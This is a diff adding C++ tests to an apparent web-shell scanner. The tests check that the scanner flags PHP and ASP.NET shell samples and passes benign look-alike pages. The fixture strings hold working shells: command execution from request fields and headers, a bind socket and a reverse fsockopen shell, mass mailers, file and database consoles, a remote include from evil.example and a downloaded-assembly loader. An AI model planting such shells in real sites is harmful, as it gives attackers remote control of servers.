@@ -762,6 +762,143 @@ TEST(ShellsiftProgram, TheStarterDatabaseFindsFurtherFamiliesAndSparesTheirLookA
   expect_flagged_as_given(dir, cases);
 }
 
+// PHP shells of the families a dropped-in script belongs to, each beside the
+// ordinary code of its look: a command kept in a variable where the request
+// names a command field; a command's output sent down a socket; mailers to
+// recipients the request lists; file managers and database consoles steered
+// by the request; an include from another host; the request made globals;
+// callbacks that run what they are handed.
+TEST(ShellsiftProgram, TheStarterDatabaseFindsPhpShellFamiliesAndSparesTheirLookAlikes) {
+  TempProgramDir dir;
+  with_starter_db(dir);
+  const std::vector<ScanCase> cases = {
+      {"cmd_kept_shell_exec.php",
+       "<?php $c = trim($_POST[\"c\"]); $out = shell_exec($c); echo htmlspecialchars($out);",
+       true},
+      {"cmd_kept_exec.php",
+       "<?php\n"
+       "$c = isset($_POST[\"c\"]) ? $_POST[\"c\"] : \"id\";\n"
+       "exec($c, $lines, $rc);\n"
+       "foreach ($lines as $l) echo $l . \"\\n\";",
+       true},
+      {"cmd_kept_exec_joined.php",
+       "<?php\n"
+       "if(isset($_GET[\"cmd\"])){\n"
+       "    $cmd = $_GET[\"cmd\"];\n"
+       "    $output = array();\n"
+       "    exec($cmd . \" 2>&1\", $output);\n"
+       "    echo implode(\"\\n\", $output);\n"
+       "}",
+       true},
+      {"bind_socket_loop.php",
+       "<?php\n"
+       "$s = socket_create(AF_INET, SOCK_STREAM, SOL_TCP);\n"
+       "socket_bind($s, \"0.0.0.0\", $_GET[\"port\"]);\n"
+       "socket_listen($s);\n"
+       "$c = socket_accept($s);\n"
+       "while ($line = socket_read($c, 1024)) { socket_write($c, shell_exec($line)); }",
+       true},
+      {"reverse_fsockopen_fputs.php",
+       "<?php\n"
+       "$ip = $_POST[\"ip\"]; $port = (int)$_POST[\"port\"];\n"
+       "$s = fsockopen($ip, $port, $errno, $errstr, 30);\n"
+       "while (!feof($s)) { $c = fgets($s); fputs($s, shell_exec($c)); }",
+       true},
+      {"mailer_decoded.php",
+       "<?php mail($_POST[\"e\"], base64_decode($_POST[\"s\"]), base64_decode($_POST[\"m\"]));",
+       true},
+      {"mailer_list.php",
+       "<?php\n"
+       "$emails = explode(\"\\n\", $_POST[\"emails\"]);\n"
+       "foreach ($emails as $email) {\n"
+       "  mail($email, $_POST[\"subject\"], $_POST[\"message\"], \"From: \" . $_POST[\"from\"]);\n"
+       "}",
+       true},
+      {"fm_download.php",
+       "<?php header(\"Content-Type: application/octet-stream\"); readfile($_GET[\"file\"]);",
+       true},
+      {"fm_show_source.php",
+       "<?php highlight_file($_REQUEST[\"f\"]);",
+       true},
+      {"fm_rename_chmod.php",
+       "<?php\n"
+       "if (isset($_POST[\"chmod\"])) chmod($_POST[\"file\"], octdec($_POST[\"mode\"]));\n"
+       "if (isset($_POST[\"ren\"])) rename($_POST[\"old\"], $_POST[\"new\"]);",
+       true},
+      {"db_console_mysqli.php",
+       "<?php\n"
+       "$db = new mysqli($_POST[\"host\"], $_POST[\"user\"], $_POST[\"pass\"], $_POST[\"db\"]);\n"
+       "$r = $db->query($_POST[\"sql\"]);\n"
+       "while ($row = $r->fetch_assoc()) print_r($row);",
+       true},
+      {"db_console_pdo.php",
+       "<?php\n"
+       "$pdo = new PDO($_POST[\"dsn\"], $_POST[\"user\"], $_POST[\"pw\"]);\n"
+       "foreach ($pdo->query($_POST[\"sql\"]) as $row) { echo implode(\",\", $row); }",
+       true},
+      {"db_console_dsn_built.php",
+       "<?php $q = $_POST[\"sql\"]; $pdo = new PDO(\"mysql:host=localhost;dbname=\" . $_POST[\"db\"], $_POST[\"u\"], $_POST[\"p\"]); print_r($pdo->query($q)->fetchAll());",
+       true},
+      {"db_console_pg.php",
+       "<?php $c = pg_connect($_GET[\"conn\"]); $r = pg_query($c, $_GET[\"q\"]);",
+       true},
+      {"include_remote.php",
+       "<?php include \"http://evil.example/shell.txt\";",
+       true},
+      {"globals_from_query.php",
+       "<?php parse_str($_SERVER[\"QUERY_STRING\"]); $a($b);",
+       true},
+      {"callback_runs_match.php",
+       "<?php preg_replace_callback(\"/.+/\", function($m) { return system($m[0]); }, $_GET[\"c\"]);",
+       true},
+      {"filter_callback_system.php",
+       "<?php filter_var($_GET[\"c\"], FILTER_CALLBACK, array(\"options\" => \"system\"));",
+       true},
+      {"wiki_converts_image.php",
+       "<?php\n"
+       "$cmd = $conf['im_convert'] . ' ' . escapeshellarg($file);\n"
+       "$page = $_GET['id'];\n"
+       "@exec($cmd, $out, $retval);",
+       false},
+      {"graph_of_cluster.php",
+       "<?php\n"
+       "$cluster = $_GET['c'] ?? 'all';\n"
+       "$command = $rrdtool . ' graph - ' . escapeshellarg($cluster);\n"
+       "$fp = popen($command, 'r');",
+       false},
+      {"table_rename.php",
+       "<?php\n"
+       "if ($table->rename($_POST['new_name'])) {\n"
+       "    $message = 'renamed';\n"
+       "}",
+       false},
+      {"contact_form.php",
+       "<?php\n"
+       "$admin = 'webmaster@example.org';\n"
+       "mail($admin, $_POST['subject'], $_POST['message'], 'From: site');",
+       false},
+      {"query_into_array.php",
+       "<?php parse_str($_SERVER['QUERY_STRING'], $params);",
+       false},
+      {"include_local_helper.php",
+       "<?php include 'https_helper.php'; require_once __DIR__ . '/http/client.php';",
+       false},
+      {"cache_read.php",
+       "<?php header('Content-Type: text/css'); readfile($cache_file);",
+       false},
+      {"db_prepared.php",
+       "<?php\n"
+       "$pdo = new PDO($dsn, $user, $pass);\n"
+       "$stmt = $pdo->prepare('SELECT * FROM t WHERE id = ?');\n"
+       "$stmt->execute([$_GET['id']]);",
+       false},
+      {"tags_trimmed.php",
+       "<?php $tags = array_map(function ($v) { return trim($v); }, $_POST['tags']);",
+       false},
+  };
+  expect_flagged_as_given(dir, cases);
+}
+
 // ASP.NET shells of four families, each beside the stock code that shares
 // its look: an uploader that saves the posted file where the request says;
 // VB's CreateObject with CallByName naming what to run; an assembly loaded
@@ -875,6 +1012,272 @@ TEST(ShellsiftProgram, TheStarterDatabaseFindsAspxFamiliesAndSparesTheirLookAlik
        "lbl.Text = (string)t.GetMethod(\"Format\").Invoke(null, new object[] { DateTime.Now });\n"
        "var sw = System.Diagnostics.Stopwatch.StartNew(); timer.Start(); %>",
        false},
+  };
+  expect_flagged_as_given(dir, cases);
+}
+
+// Ordinary ASP.NET pages that upload, load plug-ins, run a tool or administer
+// the site are not even suspicious; shells making the same calls from the
+// request are found.
+TEST(ShellsiftProgram, TheStarterDatabaseSparesOrdinaryAspNetPagesAndFindsShellsOfTheirCalls) {
+  TempProgramDir dir;
+  with_starter_db(dir);
+  const std::vector<ScanCase> cases = {
+      // ordinary pages: uploads to a fixed or sanitised folder, plug-ins loaded from a fixed folder or the
+      // settings, a fixed tool run, admin pages
+      {"ok_upload_fixed.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "protected void Upload_Click(object sender, EventArgs e) {\n"
+       "    if (FileUpload1.HasFile) {\n"
+       "        string fileName = Path.GetFileName(FileUpload1.FileName);\n"
+       "        string folder = Server.MapPath(\"~/App_Data/uploads/\");\n"
+       "        FileUpload1.SaveAs(Path.Combine(folder, Guid.NewGuid().ToString(\"N\") + Path.GetExtension(fileName)));\n"
+       "        Status.Text = \"Uploaded.\";\n"
+       "    }\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_upload_sanitised.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "void Page_Load(object sender, EventArgs e) {\n"
+       "    if (Request.Files.Count > 0) {\n"
+       "        HttpPostedFile file = Request.Files[0];\n"
+       "        string ext = Path.GetExtension(file.FileName).ToLowerInvariant();\n"
+       "        if (ext != \".jpg\" && ext != \".png\") { Response.StatusCode = 400; return; }\n"
+       "        string safeName = Path.GetFileNameWithoutExtension(file.FileName);\n"
+       "        safeName = Regex.Replace(safeName, \"[^a-zA-Z0-9_-]\", \"\");\n"
+       "        string dest = Path.Combine(Server.MapPath(\"~/images\"), safeName + ext);\n"
+       "        file.SaveAs(dest);\n"
+       "    }\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_upload_stream.ashx",
+       "<%@ WebHandler Language=\"C#\" Class=\"Upload\" %>\n"
+       "using System.IO; using System.Web;\n"
+       "public class Upload : IHttpHandler {\n"
+       "    public void ProcessRequest(HttpContext context) {\n"
+       "        var posted = context.Request.Files[\"file\"];\n"
+       "        string name = Path.GetFileName(posted.FileName);\n"
+       "        string target = Path.Combine(context.Server.MapPath(\"~/uploads\"), name);\n"
+       "        using (var fs = new FileStream(target, FileMode.Create)) { posted.InputStream.CopyTo(fs); }\n"
+       "        context.Response.Write(\"ok\");\n"
+       "    }\n"
+       "    public bool IsReusable { get { return false; } }\n"
+       "}",
+       false},
+      {"ok_vb_upload.aspx",
+       "<%@ Page Language=\"VB\" %>\n"
+       "<script runat=\"server\">\n"
+       "Sub Upload_Click(sender As Object, e As EventArgs)\n"
+       "    If FileUpload1.HasFile Then\n"
+       "        Dim savePath As String = Server.MapPath(\"~/Uploads/\") & Path.GetFileName(FileUpload1.FileName)\n"
+       "        FileUpload1.SaveAs(savePath)\n"
+       "        Label1.Text = \"File saved\"\n"
+       "    End If\n"
+       "End Sub\n"
+       "</script>",
+       false},
+      {"ok_plugins.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<%@ Import Namespace=\"System.Reflection\" %>\n"
+       "<script runat=\"server\">\n"
+       "void Page_Load(object sender, EventArgs e) {\n"
+       "    string dir = Server.MapPath(\"~/bin/plugins\");\n"
+       "    foreach (string dll in Directory.GetFiles(dir, \"*.dll\")) {\n"
+       "        Assembly asm = Assembly.LoadFrom(dll);\n"
+       "        foreach (Type t in asm.GetTypes()) {\n"
+       "            if (typeof(IPlugin).IsAssignableFrom(t) && !t.IsAbstract) {\n"
+       "                var plugin = (IPlugin)Activator.CreateInstance(t);\n"
+       "                PluginList.Items.Add(plugin.Name);\n"
+       "            }\n"
+       "        }\n"
+       "    }\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_plugin_by_name.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "void Page_Load(object sender, EventArgs e) {\n"
+       "    string name = ConfigurationManager.AppSettings[\"ReportPlugin\"];\n"
+       "    Assembly asm = Assembly.Load(name);\n"
+       "    object report = asm.CreateInstance(\"Reports.Monthly\");\n"
+       "    Output.Text = report.ToString();\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_run_tool.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<%@ Import Namespace=\"System.Diagnostics\" %>\n"
+       "<script runat=\"server\">\n"
+       "protected void Convert_Click(object sender, EventArgs e) {\n"
+       "    var psi = new ProcessStartInfo();\n"
+       "    psi.FileName = Server.MapPath(\"~/tools/wkhtmltopdf.exe\");\n"
+       "    psi.Arguments = \"--quiet page.html out.pdf\";\n"
+       "    psi.UseShellExecute = false;\n"
+       "    psi.RedirectStandardOutput = true;\n"
+       "    psi.CreateNoWindow = true;\n"
+       "    using (Process p = Process.Start(psi)) { p.WaitForExit(10000); }\n"
+       "    Result.Text = \"Done\";\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_run_tool_arg.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "protected void Ping_Click(object sender, EventArgs e) {\n"
+       "    IPAddress addr;\n"
+       "    if (!IPAddress.TryParse(HostBox.Text, out addr)) return;\n"
+       "    Process p = new Process();\n"
+       "    p.StartInfo.FileName = \"ping.exe\";\n"
+       "    p.StartInfo.Arguments = \"-n 2 \" + addr.ToString();\n"
+       "    p.StartInfo.UseShellExecute = false;\n"
+       "    p.StartInfo.RedirectStandardOutput = true;\n"
+       "    p.Start();\n"
+       "    Output.Text = p.StandardOutput.ReadToEnd();\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_vb_tool.aspx",
+       "<%@ Page Language=\"VB\" %>\n"
+       "<script runat=\"server\">\n"
+       "Sub Run_Click(sender As Object, e As EventArgs)\n"
+       "    Dim p As New System.Diagnostics.Process()\n"
+       "    p.StartInfo.FileName = \"C:\\Tools\\reindex.exe\"\n"
+       "    p.StartInfo.Arguments = \"/site:main\"\n"
+       "    p.Start()\n"
+       "    p.WaitForExit()\n"
+       "End Sub\n"
+       "</script>",
+       false},
+      {"ok_admin_users.aspx",
+       "<%@ Page Language=\"C#\" MasterPageFile=\"~/Admin.master\" %>\n"
+       "<script runat=\"server\">\n"
+       "protected void Delete_Click(object sender, EventArgs e) {\n"
+       "    using (var conn = new SqlConnection(ConfigurationManager.ConnectionStrings[\"Main\"].ConnectionString)) {\n"
+       "        var cmd = new SqlCommand(\"DELETE FROM Users WHERE Id = @id\", conn);\n"
+       "        cmd.Parameters.AddWithValue(\"@id\", int.Parse(Request.QueryString[\"id\"]));\n"
+       "        conn.Open();\n"
+       "        cmd.ExecuteNonQuery();\n"
+       "    }\n"
+       "    Response.Redirect(\"users.aspx\");\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_admin_logs.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "void Page_Load(object sender, EventArgs e) {\n"
+       "    string logDir = Server.MapPath(\"~/App_Data/logs\");\n"
+       "    string file = Path.GetFileName(Request.QueryString[\"log\"] ?? \"today.log\");\n"
+       "    string path = Path.Combine(logDir, file);\n"
+       "    if (File.Exists(path)) LogText.Text = Server.HtmlEncode(File.ReadAllText(path));\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_admin_backup.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "protected void Backup_Click(object sender, EventArgs e) {\n"
+       "    string backupDir = Server.MapPath(\"~/App_Data/backup\");\n"
+       "    string target = Path.Combine(backupDir, \"site-\" + DateTime.Now.ToString(\"yyyyMMdd\") + \".zip\");\n"
+       "    ZipFile.CreateFromDirectory(Server.MapPath(\"~/content\"), target);\n"
+       "    File.Delete(Path.Combine(backupDir, \"old.zip\"));\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_download.ashx",
+       "<%@ WebHandler Language=\"C#\" Class=\"Download\" %>\n"
+       "public class Download : IHttpHandler {\n"
+       "    public void ProcessRequest(HttpContext ctx) {\n"
+       "        string id = ctx.Request.QueryString[\"id\"];\n"
+       "        string path = Path.Combine(ctx.Server.MapPath(\"~/App_Data/files\"), Path.GetFileName(id));\n"
+       "        ctx.Response.TransmitFile(path);\n"
+       "    }\n"
+       "    public bool IsReusable => false;\n"
+       "}",
+       false},
+      {"ok_dyn_type.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "void Page_Load(object sender, EventArgs e) {\n"
+       "    string widget = Request.QueryString[\"w\"];\n"
+       "    var allowed = new Dictionary<string, Type> { { \"clock\", typeof(ClockWidget) }, { \"news\", typeof(NewsWidget) } };\n"
+       "    Type t;\n"
+       "    if (allowed.TryGetValue(widget ?? \"\", out t)) Holder.Controls.Add((Control)Activator.CreateInstance(t));\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_export_csv.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "void Page_Load(object sender, EventArgs e) {\n"
+       "    Response.ContentType = \"text/csv\";\n"
+       "    Response.AddHeader(\"Content-Disposition\", \"attachment; filename=orders.csv\");\n"
+       "    using (var w = new StreamWriter(Response.OutputStream)) {\n"
+       "        foreach (var o in Orders.All()) w.WriteLine(o.Id + \",\" + o.Total);\n"
+       "    }\n"
+       "}\n"
+       "</script>",
+       false},
+      {"ok_save_settings.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "protected void Save_Click(object sender, EventArgs e) {\n"
+       "    string path = Server.MapPath(\"~/App_Data/settings.json\");\n"
+       "    File.WriteAllText(path, JsonConvert.SerializeObject(new { Title = TitleBox.Text, Footer = FooterBox.Text }));\n"
+       "}\n"
+       "</script>",
+       false},
+      // shells of the same calls
+      {"process_from_request_vars.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<%\n"
+       "string exe = Request.Form[\"exe\"], args = Request.Form[\"args\"];\n"
+       "Process proc = new Process();\n"
+       "proc.StartInfo.FileName = exe;\n"
+       "proc.StartInfo.Arguments = args;\n"
+       "proc.Start();\n"
+       "%>",
+       true},
+      {"powershell_from_request.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<%\n"
+       "string c = Request[\"cmd\"];\n"
+       "if (c != null) {\n"
+       "    var p = new System.Diagnostics.Process();\n"
+       "    p.StartInfo.FileName = \"powershell.exe\";\n"
+       "    p.StartInfo.Arguments = \"-NoProfile -Command \" + c;\n"
+       "    p.StartInfo.UseShellExecute = false; p.StartInfo.RedirectStandardOutput = true;\n"
+       "    p.Start();\n"
+       "    Response.Write(p.StandardOutput.ReadToEnd());\n"
+       "}\n"
+       "%>",
+       true},
+      {"assembly_downloaded.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<%\n"
+       "var wc = new System.Net.WebClient();\n"
+       "byte[] dll = wc.DownloadData(Request[\"u\"]);\n"
+       "System.Reflection.Assembly.Load(dll).EntryPoint.Invoke(null, null);\n"
+       "%>",
+       true},
+      {"upload_to_typed_dir.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<script runat=\"server\">\n"
+       "protected void Up_Click(object s, EventArgs e) {\n"
+       "    string saveDir = txtDir.Text;\n"
+       "    fileUp.PostedFile.SaveAs(saveDir + \"\\\\\" + fileUp.FileName);\n"
+       "}\n"
+       "</script>",
+       true},
+      {"cmd_from_header.aspx",
+       "<%@ Page Language=\"C#\" %>\n"
+       "<% string c = Request.Headers[\"X-Cmd\"]; Process.Start(\"cmd.exe\", \"/c \" + c); %>",
+       true},
   };
   expect_flagged_as_given(dir, cases);
 }
